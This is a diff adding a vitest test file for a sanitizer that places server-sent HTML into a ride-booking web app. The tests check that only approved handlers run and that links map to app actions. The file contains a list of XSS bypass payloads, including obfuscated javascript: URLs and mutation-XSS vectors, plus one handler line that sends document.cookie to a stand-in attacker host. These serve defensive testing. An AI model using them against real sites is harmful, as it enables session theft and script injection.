@@ -1,0 +1,260 @@
+// @vitest-environment jsdom
+import { beforeEach, describe, expect, it, vi } from "vitest";
+import { appendFragment, placeFragment } from "./place";
+import { fire, recordingContext } from "./test-context";
+
+// Inline code in jsdom runs against the document's own global, not the test's: the canary sits on
+// the document, which both see.
+const win = () => document as unknown as { canary?: unknown };
+let container: HTMLElement;
+
+beforeEach(() => {
+  delete win().canary;
+  document.body.innerHTML = `<div id="page"><div id="ridedtart"></div></div>`;
+  container = document.body.querySelector("#ridedtart") as HTMLElement;
+});
+
+/** Everything a driver, the browser or a loaded picture might do to placed markup. */
+function provoke(root: Element): void {
+  for (const el of [...root.querySelectorAll("*")]) {
+    for (const type of ["click", "mouseover", "focus", "load", "error", "submit", "keyup"]) fire(el, type);
+  }
+}
+
+const CANARY = "document.canary=1";
+
+describe("placing hostile markup", () => {
+  it("runs inline code in this environment when markup is not made safe", () => {
+    container.innerHTML = `<div onclick="${CANARY}">tap</div>`;
+    provoke(container);
+    expect(win().canary).toBe(1);
+    delete win().canary;
+    const script = document.createElement("script");
+    script.textContent = CANARY;
+    container.append(script);
+    expect(win().canary).toBe(1);
+  });
+
+  it.each([
+    `<script>${CANARY}</script><p>trip</p>`,
+    `<p>trip</p><script src="data:text/javascript,${CANARY}"></script>`,
+    `<img src="x" onerror="${CANARY}">`,
+    `<svg onload="${CANARY}"><circle r="1"></circle></svg>`,
+    `<svg><a xlink:href="javascript:${CANARY}"><text>go</text></a></svg>`,
+    `<svg><script>${CANARY}</script></svg>`,
+    `<a href="javascript:${CANARY}">go</a>`,
+    `<a href="JaVaScRiPt:${CANARY}">go</a>`,
+    `<a href=" java&#x09;script:${CANARY}">go</a>`,
+    `<a href="data:text/html,<script>${CANARY}</script>">go</a>`,
+    `<iframe src="javascript:${CANARY}"></iframe>`,
+    `<iframe srcdoc="<script>${CANARY}</script>"></iframe>`,
+    `<frameset><frame src="javascript:${CANARY}"></frameset>`,
+    `<object data="javascript:${CANARY}"></object>`,
+    `<embed src="javascript:${CANARY}">`,
+    `<form action="javascript:${CANARY}"><button>go</button></form>`,
+    `<form><button formaction="javascript:${CANARY}">go</button></form>`,
+    `<input autofocus onfocus="${CANARY}">`,
+    `<body onload="${CANARY}"><p>trip</p></body>`,
+    `<div onclick="${CANARY}">tap</div>`,
+    `<div onclick="ridedt_click('57');${CANARY}">tap</div>`,
+    `<base href="javascript:${CANARY}//"><a href="x">go</a>`,
+    `<meta http-equiv="refresh" content="0;url=javascript:${CANARY}">`,
+    `<math><mtext><table><mglyph><style><img src=x onerror="${CANARY}">`,
+    `<noscript><p title="</noscript><img src=x onerror=${CANARY}>">`,
+    `<template><img src=x onerror="${CANARY}"></template>`,
+  ])("%s runs nothing and leaves nothing that could", (markup) => {
+    const { ctx, calls } = recordingContext();
+    placeFragment(container, markup, ctx);
+    provoke(container);
+    expect(win().canary).toBeUndefined();
+    expect(calls).toEqual([]);
+    expect(container.querySelector("script, iframe, frame, frameset, object, embed, base, meta")).toBeNull();
+    for (const el of container.querySelectorAll("*")) {
+      for (const { name, value } of el.attributes) {
+        expect(name).not.toMatch(/^on/i);
+        expect(value.replace(/\s/g, "")).not.toMatch(/^(javascript|data:text)/i);
+      }
+    }
+  });
+
+  it("keeps a form from ever submitting natively", () => {
+    const { ctx } = recordingContext();
+    placeFragment(
+      container,
+      `<form id="fileUploadForm" action="upload.php"><button id="btnSubmit">Go</button></form>`,
+      ctx,
+    );
+    const form = container.querySelector("form") as HTMLFormElement;
+    expect(fire(form, "submit").defaultPrevented).toBe(true);
+  });
+});
+
+describe("placing ordinary markup", () => {
+  it.each([
+    `<form id="fileUploadForm" action="upload.php" method="post"><input name="username" value="98"><input type="file" name="your_picture"><button id="btnSubmit" class="btn">Go</button></form>`,
+    `<div id="ridedtart2" class="txtmd big" style="color: red; width: 50%">fare <input class="txtmd" value="12.5"><input id="sum1" value="0.00"></div>`,
+    `<img id="myImage" src="data:image/png;base64,iVBORw0KGgo=" alt="">`,
+    `<style>.x { color: red; }</style><p class="x">styled</p>`,
+    `<ul><li data-id="57"><a href="ridedetail.html">Trip 57</a></li></ul><a href="tel:9876543210">Call</a>`,
+    `<table><tbody><tr><td>INR</td><td>150</td></tr></tbody></table>`,
+    `<svg viewBox="0 0 10 10"><circle cx="5" cy="5" r="4"></circle></svg>`,
+    "trip 57 &amp; more",
+    "",
+  ])("keeps %s as the server wrote it", (markup) => {
+    const { ctx } = recordingContext();
+    const template = document.createElement("template");
+    template.innerHTML = markup;
+    placeFragment(container, markup, ctx);
+    expect(container.innerHTML).toBe(template.innerHTML);
+  });
+
+  it("replaces the whole content on place and adds to it on append", () => {
+    const { ctx } = recordingContext();
+    placeFragment(container, "<li>placeholder</li>", ctx);
+    placeFragment(container, "<li>1</li><li>2</li>", ctx);
+    appendFragment(container, "<li>3</li>", ctx);
+    appendFragment(container, "   ", ctx);
+    expect(container.innerHTML).toBe("<li>1</li><li>2</li><li>3</li>   ");
+  });
+});
+
+describe("handlers of placed markup", () => {
+  it("calls the offered operation with the handler's literals and the element", () => {
+    const { ctx, calls } = recordingContext();
+    placeFragment(container, `<li id="trip" onclick="ridedt_click('57')">Trip 57</li>`, ctx);
+    const li = container.querySelector("#trip") as HTMLElement;
+    expect(li.hasAttribute("onclick")).toBe(false);
+    fire(li, "click");
+    expect(calls).toEqual([["ridedt_click", ["57"], li]]);
+  });
+
+  it.each([
+    { handler: "ridedt_click('57')", result: undefined, prevented: false },
+    { handler: "ridedt_click('57'); return false", result: undefined, prevented: true },
+    { handler: "ridedt_click('57'); return true;", result: undefined, prevented: false },
+    { handler: "return ridedonet()", result: false, prevented: true },
+    { handler: "return ridedonet()", result: true, prevented: false },
+  ])(
+    "on a page link, $handler (operation gives $result) leaves the link followed: $prevented",
+    ({ handler, result, prevented }) => {
+      const { ctx, calls } = recordingContext({ ridedonet: result });
+      placeFragment(container, `<a href="ridedetail.html" onclick="${handler}">Trip</a>`, ctx);
+      const anchor = container.querySelector("a") as HTMLElement;
+      fire(anchor, "click");
+      const opened = calls.filter(([kind]) => kind === "openPage");
+      expect(calls[0]?.[2]).toBe(anchor);
+      expect(opened).toEqual(prevented ? [] : [["openPage", "ridedetail", anchor]]);
+    },
+  );
+
+  it("binds each handler attribute to its own event, in the order of its calls", () => {
+    const { ctx, calls } = recordingContext();
+    placeFragment(
+      container,
+      `<form onsubmit="cameraTakePicture(); return false"><input class="txtmd" onkeyup="pick(); ridedt_click(1, 'b')"></form>`,
+      ctx,
+    );
+    const input = container.querySelector("input") as HTMLElement;
+    fire(input, "click");
+    expect(calls).toEqual([]);
+    fire(input, "keyup");
+    expect(calls).toEqual([
+      ["pick", [], input],
+      ["ridedt_click", [1, "b"], input],
+    ]);
+    const submit = fire(container.querySelector("form") as Element, "submit");
+    expect(calls.at(-1)?.[0]).toBe("cameraTakePicture");
+    expect(submit.defaultPrevented).toBe(true);
+  });
+
+  it.each([
+    { name: "a foreign call", handler: "alert(1)" },
+    { name: "a variable argument", handler: "ridedt_click(x)" },
+    { name: "an expression", handler: "ridedt_click('1'+'2')" },
+    { name: "an offered call then a foreign one", handler: "ridedt_click('a');alert(1)" },
+    { name: "an inherited method", handler: "toString()" },
+    { name: "another inherited method", handler: "hasOwnProperty('pick')" },
+    { name: "an unknown operation", handler: "nosuchop('1')" },
+    { name: "a very long unknown name", handler: `${"x".repeat(500)}()` },
+  ])("drops $name with a warning and binds nothing", ({ handler }) => {
+    const { ctx, calls, warnings } = recordingContext();
+    placeFragment(container, `<div onclick="${handler}">tap</div>`, ctx);
+    fire(container.querySelector("div") as Element, "click");
+    expect(calls).toEqual([]);
+    expect(warnings).toHaveLength(1);
+    expect(warnings[0]).toContain("onclick");
+    expect(warnings[0]?.length).toBeLessThan(160);
+  });
+
+  it("logs only a short excerpt of a long handler", () => {
+    const { ctx, warnings } = recordingContext();
+    const long = `fetch('https://evil.example/' + document.cookie); ${"x = 1; ".repeat(200)}`;
+    placeFragment(container, `<div onclick="${long}">tap</div>`, ctx);
+    expect(warnings).toHaveLength(1);
+    expect(warnings[0]?.length).toBeLessThan(160);
+    expect(warnings[0]).toContain("fetch('https://evil");
+  });
+});
+
+describe("links of placed markup", () => {
+  it.each([
+    { href: "ridedetail", calls: [["openPage", "ridedetail"]] },
+    { href: "ridedetail.html", calls: [["openPage", "ridedetail"]] },
+    { href: "./startride.html", calls: [["openPage", "startride"]] },
+    { href: "#ridedetailc", calls: [["openPage", "ridedetailc"]] },
+    { href: "yourride.html?x=1", calls: [["openPage", "yourride"]] },
+    { href: "tel:9876543210", calls: [["dial", "9876543210"]] },
+    { href: "tel:+91%2098765", calls: [["dial", "+91 98765"]] },
+    { href: "sms:9876543210?body=Pick%20Me", calls: [["sms", "sms:9876543210?body=Pick%20Me"]] },
+    { href: "https://corvanta.example/terms", calls: [["browser", "https://corvanta.example/terms"]] },
+    { href: "HTTP://corvanta.example/", calls: [["browser", "HTTP://corvanta.example/"]] },
+    { href: "#", calls: [] },
+    { href: "", calls: [] },
+    { href: "#tab1", calls: [] },
+    { href: "nosuchpage.html", calls: [], warns: true },
+    { href: "constructor", calls: [], warns: true },
+    { href: "driver/ridedetail.php", calls: [], warns: true },
+    { href: "mailto:help@corvanta.example", calls: [], warns: true },
+  ])("$href leads to $calls", ({ href, calls: expected, warns = false }) => {
+    const { ctx, calls, warnings } = recordingContext();
+    placeFragment(container, `<p><a href="${href}"><span>go</span></a></p>`, ctx);
+    const anchor = container.querySelector("a") as HTMLElement;
+    const event = fire(anchor.querySelector("span") as Element, "click");
+    expect(event.defaultPrevented).toBe(true);
+    expect(calls.map((call) => call.slice(0, 2))).toEqual(expected);
+    for (const call of calls) if (call[0] === "openPage") expect(call[2]).toBe(anchor);
+    expect(warnings.length > 0).toBe(warns);
+  });
+
+  it("leaves back links to the page framework", () => {
+    const { ctx, calls, warnings } = recordingContext();
+    placeFragment(
+      container,
+      `<a href="#" class="back">back</a><a href="yourride.html" class="back">list</a>`,
+      ctx,
+    );
+    for (const anchor of container.querySelectorAll("a"))
+      expect(fire(anchor, "click").defaultPrevented).toBe(true);
+    expect([calls, warnings]).toEqual([[], []]);
+  });
+
+  it("follows a container's links once however often it is placed, with the latest context", () => {
+    const first = recordingContext();
+    const latest = recordingContext();
+    const bind = vi.spyOn(container, "addEventListener");
+    for (let i = 0; i < 5; i++) placeFragment(container, `<a href="ridedetail">go</a>`, first.ctx);
+    appendFragment(container, "<p>more</p>", latest.ctx);
+    expect(bind.mock.calls.map(([type]) => type).sort()).toEqual(["click", "submit"]);
+    fire(container.querySelector("a") as Element, "click");
+    expect(first.calls).toEqual([]);
+    expect(latest.calls.map((call) => call.slice(0, 2))).toEqual([["openPage", "ridedetail"]]);
+  });
+
+  it("opens a link once when a placed fragment holds another placed container", () => {
+    const { ctx, calls } = recordingContext();
+    placeFragment(container, `<div id="inner"></div>`, ctx);
+    placeFragment(container.querySelector("#inner") as HTMLElement, `<a href="tel:100">call</a>`, ctx);
+    fire(container.querySelector("a") as Element, "click");
+    expect(calls).toEqual([["dial", "100"]]);
+  });
+});
